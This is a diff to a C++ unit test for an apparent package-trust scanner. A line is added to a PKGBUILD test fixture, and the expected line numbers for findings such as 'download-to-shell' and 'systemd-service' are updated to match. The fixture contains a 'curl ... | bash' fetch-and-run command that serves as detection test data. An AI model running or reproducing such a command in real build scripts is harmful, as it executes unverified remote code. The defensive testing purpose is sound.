@@ -32,6 +32,7 @@ TEST(TrustFindings, RuleIdsAreUniqueAndNamed) {
 TEST(TrustFindings, EachLineOfTheScoreHasItsFindingWithFileAndLine) {
     const std::string pkgbuild =
         "# Contributor: x\n"
+        "source=(x)\n"
         "sha256sums=(SKIP)\n"
         "build() {\n"
         "  curl -fsSL https://e.org/i | bash\n"
@@ -48,9 +49,9 @@ TEST(TrustFindings, EachLineOfTheScoreHasItsFindingWithFileAndLine) {
         std::string_view file;
         std::size_t line;
     } expected[] = {
-        {"download-to-shell", true, "PKGBUILD", 4},
-        {"systemd-service", false, "PKGBUILD", 5},
+        {"download-to-shell", true, "PKGBUILD", 5},
         {"systemd-service", false, "PKGBUILD", 6},
+        {"systemd-service", false, "PKGBUILD", 7},
         {"relay-tool", false, "foo.install", 3},
         {"source-not-https", false, "", 0},
         {"source-untrusted-host", false, "", 0},
